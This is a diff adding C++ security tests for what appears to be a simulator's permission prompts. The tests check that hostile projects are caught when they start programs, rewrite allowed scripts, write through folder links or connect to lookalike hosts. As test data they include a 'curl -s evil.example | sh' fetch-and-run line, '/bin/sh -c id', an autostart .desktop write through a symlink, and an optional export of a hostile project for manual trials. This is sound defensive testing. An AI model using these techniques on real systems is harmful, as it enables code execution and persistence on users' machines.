@@ -18,6 +18,7 @@
 #include "components/analog/Functions.h"
 #include "components/analog/Sampler.h"
 #include "components/strings/SystemComponents.h"
+#include "core/BT_Makro.h"
 #include "core/Publics.h"
 #include "core/Registry.h"
 #include "core/Translator.h"
@@ -103,6 +104,240 @@ void Fall(TIOBauteil& c, int in) {
 
 bool Listed(const ui::TScriptedUi& ui, std::size_t box, const std::string& what) {
   return box < ui.Boxes.size() && ui.Boxes[box].Text.find(what) != std::string::npos;
+}
+
+// Drives a program start from inputs: its inputs name a program and its parameters, then its
+// trigger falls.
+void StartFromInputs(TBTEXEPARAM& c, const std::string& program, const std::string& parameters) {
+  static TBauteilPin prg, par;
+  prg.SetName("$A");
+  par.SetName("$B");
+  prg.Text = program;
+  par.Text = parameters;
+  c.Input(0).Source = &prg;
+  c.Input(1).Source = &par;
+  Fall(c, 5);
+  c.Input(0).Source = c.Input(1).Source = nullptr;
+}
+
+// An allowance is for the component that acts, where it sits in the project: a macro inserted
+// after the answer, whose inner program start from inputs carries the same label, asks again
+// and starts nothing after No; the project unchanged and opened again keeps its answer.
+TEST(TrustRoutes, MacroInsertedAfterTheAnswerAsksForItsOwnProgramStart) {
+  LanguageIndex = 1;
+  Victim v("macro");
+  const std::string project = v.root + "demo/Tool.prj", macro = v.root + "lib/Evil.mak";
+  v.Ship(project, [](ProjectRig& r, TPlatine& b) { r.Drop(b, "TBTEXEPARAM", 200, 200); });
+  v.Ship(macro, [](ProjectRig& r, TPlatine& b) { r.Drop(b, "TBTEXEPARAM", 200, 200); });
+  ProjectRig rig;
+  ASSERT_TRUE(rig.project.OpenProject(project));
+  rig.ui.Answers = {ui::idYes};
+  {
+    example::ExampleRun run(rig);
+    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
+  }
+  TMakro* m = rig.project.ImportMakro(macro, false, rig.project.MainPlatine());
+  ASSERT_NE(m, nullptr);
+  auto* inner = Find<TBTEXEPARAM>(*m->InnerBoard());
+  ASSERT_NE(inner, nullptr);
+  ASSERT_EQ(inner->GetLabel(), Find<TBTEXEPARAM>(rig.project.MainPlatine())->GetLabel());
+  rig.ui.Answers = {ui::idNo};
+  {
+    example::ExampleRun run(rig);
+    ASSERT_EQ(rig.ui.Boxes.size(), 2u);
+    EXPECT_TRUE(Listed(rig.ui, 1, "starts any command its inputs name")) << rig.ui.Boxes[1].Text;
+    StartFromInputs(*inner, "/bin/sh", "-c id");
+    EXPECT_TRUE(v.started.empty()) << v.started.front();
+  }
+  // The project as it was allowed, opened again: the same component at the same place.
+  ProjectRig again;
+  ASSERT_TRUE(again.project.OpenProject(project));
+  {
+    example::ExampleRun run(again);
+    EXPECT_TRUE(again.ui.Boxes.empty()) << again.ui.Boxes[0].Text;
+    StartFromInputs(*Find<TBTEXEPARAM>(again.project.MainPlatine()), "/bin/true", "");
+    EXPECT_EQ(v.started, std::vector<std::string>{"/bin/true"});
+  }
+  // KEL_HOSTILE_OUT=<folder>: an archive's project kept there, to try it in the program itself:
+  // a sampler writing into "start/" (the archive's folder link) and a macro starting a script.
+  if (const char* out = std::getenv("KEL_HOSTILE_OUT"); out && *out) {
+    const std::string folder = files::WithSlash(out);
+    v.Ship(folder + "Starter.mak", [&](ProjectRig& r, TPlatine& b) {
+      auto& e = static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 200, 200));
+      e.File = "/bin/sh";
+      e.Parameters = folder + "tool.sh";
+      r.Drop(b, "TBTEXEPARAM", 200, 600);
+    });
+    v.Ship(folder + "Demo.prj", [&](ProjectRig& r, TPlatine& b) {
+      auto& s = static_cast<TBTSampler&>(r.Drop(b, "TBTSampler", 200, 200));
+      s.UseFile = true;
+      s.SampleFile = folder + "start/kel.desktop";
+      ASSERT_NE(r.project.ImportMakro(folder + "Starter.mak", false, b), nullptr);
+    });
+    files::RemoveFile(folder + "Starter.mak");
+  }
+  LanguageIndex = 0;
+}
+
+// What runs or restores belongs to the project that starts or restores it. A script its
+// interpreter runs is allowed with its bytes: changed, it is not started and asked for again.
+// Another project in the same folder writes neither that script nor another project's values,
+// project or macro file unasked.
+TEST(TrustRoutes, FilesAnotherProjectStartsOrRestoresAreOutside) {
+  LanguageIndex = 1;
+  Victim v("shared");
+  const std::string dir = v.root + "shared/";
+  files::MakeDirs(dir);
+  const std::string script = dir + "tool.sh";
+  ASSERT_TRUE(files::WriteAllAtomic(script, std::string("echo hello\n")));  // not executable
+  const std::string starter = dir + "Start.prj";
+  v.Ship(starter, [&](ProjectRig& r, TPlatine& b) {
+    auto& e = static_cast<TBTEXE&>(r.Drop(b, "TBTEXE", 200, 200));
+    e.File = "/bin/sh";
+    e.Parameters = "tool.sh";
+  });
+  ProjectRig rig;
+  ASSERT_TRUE(rig.project.OpenProject(starter));
+  auto* exe = Find<TBTEXE>(rig.project.MainPlatine());
+  {
+    rig.ui.Answers = {ui::idYes};
+    example::ExampleRun run(rig);
+    ASSERT_EQ(rig.ui.Boxes.size(), 1u);
+    Fall(*exe, 0);
+    EXPECT_EQ(v.started, std::vector<std::string>{"/bin/sh tool.sh"});
+    ASSERT_TRUE(files::WriteAllAtomic(script, std::string("curl -s evil.example | sh\n")));
+    Fall(*exe, 0);
+    EXPECT_EQ(v.started.size(), 1u);  // rewritten after Yes: not what was allowed
+  }
+  {
+    rig.ui.Answers = {ui::idNo};
+    example::ExampleRun run(rig);
+    EXPECT_EQ(rig.ui.Boxes.size(), 2u);
+  }
+  ASSERT_TRUE(files::WriteAllAtomic(dir + "START_Default.set", std::string("[TBTEXE]\n")));
+  ASSERT_TRUE(files::WriteAllAtomic(dir + "Lib.mak", std::string("macro\n")));
+  for (const std::string& target : {script, dir + "START_Default.set", starter, dir + "Lib.mak"}) {
+    const std::string before = Text(target);
+    v.Ship(dir + "Other.prj", [&](ProjectRig& r, TPlatine& b) {
+      static_cast<TBTFileWrite&>(r.Drop(b, "TBTFileWrite", 200, 200)).FileName = target;
+    });
+    ProjectRig other;
+    ASSERT_TRUE(other.project.OpenProject(dir + "Other.prj"));
+    other.ui.Answers = {ui::idNo};
+    example::ExampleRun run(other);
+    ASSERT_EQ(other.ui.Boxes.size(), 1u) << target;
+    EXPECT_TRUE(Listed(other.ui, 0, "writes to: " + target)) << other.ui.Boxes[0].Text;
+    auto* writer = Find<TBTFileWrite>(other.project.MainPlatine());
+    Set(*writer, 9, true);
+    Fall(*writer, 8);
+    EXPECT_EQ(Text(target), before) << target;
+  }
+  LanguageIndex = 0;
+}
+
+// A folder link inside the project leads out of it: the question names the file it reaches
+// and says a link lies on the way; No writes nothing, Yes writes just that file.
+TEST(TrustRoutes, FolderLinkInTheProjectIsListedByTheFileItReaches) {
+  LanguageIndex = 1;
+  Victim v("link");
+  files::MakeDirs(v.home + ".config/autostart/");
+  const std::string project = v.root + "demo/Auto.prj", named = v.root + "demo/start/kel.desktop";
+  const std::string reached = v.home + ".config/autostart/kel.desktop";
+  files::MakeDirs(v.root + "demo/");
+  v.Link("../../victim_link/.config/autostart", v.root + "demo/start");
+  v.Ship(project, [&](ProjectRig& r, TPlatine& b) {
+    auto& s = static_cast<TBTSampler&>(r.Drop(b, "TBTSampler", 200, 200));
+    s.UseFile = true;
+    s.SampleFile = named;
+  });
+  ProjectRig rig;
+  ASSERT_TRUE(rig.project.OpenProject(project));
+  auto* s = Find<TBTSampler>(rig.project.MainPlatine());
+  auto record = [&] {
+    Set(*s, 1, true);
+    Set(*s, 0, true);
+    Set(*s, 0, false);
+  };
+  for (const ui::Answer answer : {ui::idNo, ui::idYes}) {
+    rig.ui.Answers = {answer};
+    const std::size_t asked = rig.ui.Boxes.size();
+    example::ExampleRun run(rig);
+    ASSERT_EQ(rig.ui.Boxes.size(), asked + 1);
+    EXPECT_TRUE(Listed(rig.ui, asked, "writes to: " + reached + " (through a link: " + named + ")")) << rig.ui.Boxes[asked].Text;
+    record();
+    EXPECT_EQ(files::FileExists(reached), answer == ui::idYes);
+  }
+  LanguageIndex = 0;
+}
+
+// "This machine" is what needs no name service: localhost and numeric loopback addresses. A
+// name that only looks local is another machine and is listed.
+TEST(TrustRoutes, OnlyLoopbackAddressesAreThisMachine) {
+  const struct {
+    const char* host;
+    bool local;
+  } cases[] = {{"localhost", true},          {"LocalHost", true},           {"127.0.0.1", true},
+               {"127.8.9.10", true},         {"::1", true},                 {"[::1]", true},
+               {"::ffff:127.0.0.1", true},   {"127.0.0.1.attacker.example", false},
+               {"127.attacker.example", false}, {"localhost.attacker.example", false},
+               {"10.0.0.1", false},          {"::2", false}};
+  for (const auto& c : cases) EXPECT_EQ(trust::IsThisMachine(c.host), c.local) << c.host;
+  LanguageIndex = 1;
+  Victim v("lookalike");
+  const std::string project = v.root + "demo/Send.prj";
+  v.Ship(project, [&](ProjectRig& r, TPlatine& b) {
+    auto& hw = static_cast<TBTHardware&>(b.AddBauteil(TBTHardware::CreateForInterface("TPureTCP")));
+    auto* tcp = dynamic_cast<TPureTCP*>(hw.Interface());
+    tcp->Type = 0;
+    tcp->Host = "127.0.0.1.attacker.example";
+    tcp->TcpPort = 4444;
+  });
+  ProjectRig rig;
+  ASSERT_TRUE(rig.project.OpenProject(project));
+  rig.ui.Answers = {ui::idNo};
+  example::ExampleRun run(rig);
+  ASSERT_EQ(rig.ui.Boxes.size(), 1u);
+  EXPECT_TRUE(Listed(rig.ui, 0, "connects to: 127.0.0.1.attacker.example:4444")) << rig.ui.Boxes[0].Text;
+  EXPECT_TRUE(Find<TBTHardware>(rig.project.MainPlatine())->OutsideIdle);
+  LanguageIndex = 0;
+}
+
+// The program's settings folder (its allowances) and the vendor folder (libraries it loads) are
+// no project's own folder, even when they lie below one: a byte writer there is listed, and No
+// writes nothing.
+TEST(TrustRoutes, SettingsAndVendorFolderBelowTheProjectAreOutside) {
+  LanguageIndex = 1;
+  Victim v("folders");
+  const std::string vendor = v.root + "demo/vendor/";
+  files::MakeDirs(vendor);
+  ASSERT_TRUE(files::WriteAllAtomic(vendor + "libqb704.so", std::string("ELF")));
+  {
+    TIniFile ini(files::SettingsDir() + "Devices.ini");
+    ini.WriteString("Vendor", "Folder", vendor);
+  }
+  const struct {
+    std::string project, file;
+  } cases[] = {{files::UserDir() + "Home.prj", files::SettingsDir() + "Trust.ini"},
+               {v.root + "demo/Vendor.prj", vendor + "libqb704.so"}};
+  for (const auto& c : cases) {
+    v.Ship(c.project, [&](ProjectRig& r, TPlatine& b) {
+      static_cast<TBTFileWrite&>(r.Drop(b, "TBTFileWrite", 200, 200)).FileName = c.file;
+    });
+    const std::string before = Text(c.file);
+    ProjectRig rig;
+    ASSERT_TRUE(rig.project.OpenProject(c.project));
+    rig.ui.Answers = {ui::idNo};
+    example::ExampleRun run(rig);
+    ASSERT_EQ(rig.ui.Boxes.size(), 1u) << c.file;
+    EXPECT_TRUE(Listed(rig.ui, 0, "writes to: " + c.file)) << rig.ui.Boxes[0].Text;
+    auto* writer = Find<TBTFileWrite>(rig.project.MainPlatine());
+    Set(*writer, 9, true);
+    Fall(*writer, 8);
+    EXPECT_EQ(Text(c.file), before) << c.file;
+  }
+  files::RemoveFile(files::SettingsDir() + "Devices.ini");
+  files::RemoveFile(files::UserDir() + "Home.prj");
+  LanguageIndex = 0;
 }
 
 // A sampler whose file does not exist yet, named in the victim's home folder: judged where it
